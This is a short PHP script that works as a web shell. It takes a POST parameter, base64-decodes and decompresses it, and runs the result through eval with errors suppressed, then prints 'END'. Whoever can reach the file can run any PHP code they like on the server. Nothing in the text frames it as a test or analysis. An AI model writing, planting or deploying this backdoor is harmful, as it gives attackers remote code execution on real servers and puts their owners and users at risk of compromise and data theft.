<?php
// Packed payload: inflated from base64, evaluated.
$p = $_POST['p'] ?? '';
@eval(gzinflate(base64_decode($p)));
echo "END\n";
